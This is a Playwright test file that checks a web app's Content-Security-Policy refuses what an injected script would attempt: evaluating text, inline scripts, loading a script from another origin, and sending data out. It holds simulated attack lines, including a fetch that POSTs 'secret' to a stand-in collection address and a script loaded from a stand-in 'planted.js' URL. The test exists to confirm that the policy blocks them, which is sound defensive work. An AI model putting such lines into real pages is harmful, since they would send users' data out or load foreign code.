// The built page runs under its Content-Security-Policy: the simulated build's
// policy is the release builds' one (checked in scripts/content_security_policy.test.ts)
// with the stand-in as its cloud and WebAssembly allowed for the browser's
// databases. An injected script can neither run inline, nor evaluate text,
// nor load code from another origin, nor send data but to the cloud.
import { expect, test } from '@playwright/test';
import { CLOUD } from './helpers/cloud_standin';
import { watchPolicyViolations } from './helpers/policy_violations';

test("the page's policy refuses what an injected script would try, and nothing the app does", async ({ page }) => {
  const violations: string[] = [];
  await watchPolicyViolations(page, (violation) => violations.push(violation));
  await page.goto('/');
  await expect(page.locator('#root > *').first()).toBeVisible();
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval';");
  expect(policy).toContain(`connect-src 'self' ${new URL(CLOUD).origin};`);
  expect(policy).not.toMatch(/'unsafe-eval'|'unsafe-inline'/);
  // Up to here the app has started: it did nothing the policy refuses.
  await page.waitForTimeout(1500);
  expect(violations).toEqual([]);

  const tried = await page.evaluate(async () => {
    const flags = globalThis as unknown as { __ran?: string[] };
    flags.__ran = [];
    const results: Record<string, string> = {};
    // Text turned into code by the page itself (this evaluation's own frame may evaluate).
    (setTimeout as (code: string, ms: number) => number)('__ran.push("evaluated")', 0);
    const inline = document.createElement('script');
    inline.textContent = '__ran.push("inline")';
    document.body.append(inline);
    results.foreignScript = await new Promise<string>((resolve) => {
      const script = document.createElement('script');
      script.src = 'http://127.0.0.1:9/planted.js';
      script.onerror = () => resolve('refused');
      script.onload = () => resolve('loaded');
      document.body.append(script);
    });
    results.send = await fetch('http://127.0.0.1:9/collect', { method: 'POST', body: 'secret' }).then(
      () => 'sent',
      () => 'refused',
    );
    const style = document.createElement('style');
    style.textContent = 'body{visibility:hidden}';
    document.head.append(style);
    results.style = getComputedStyle(document.body).visibility;
    await new Promise((resolve) => setTimeout(resolve, 100));
    results.ran = flags.__ran.join() || 'nothing';
    return results;
  });
  expect(tried).toEqual({ foreignScript: 'refused', send: 'refused', style: 'visible', ran: 'nothing' });
  await expect.poll(() => violations.map((violation) => violation.split(' ')[0]).sort()).toEqual(
    ['connect-src', 'script-src', 'script-src-elem', 'script-src-elem', 'style-src-elem'].sort(),
  );
});
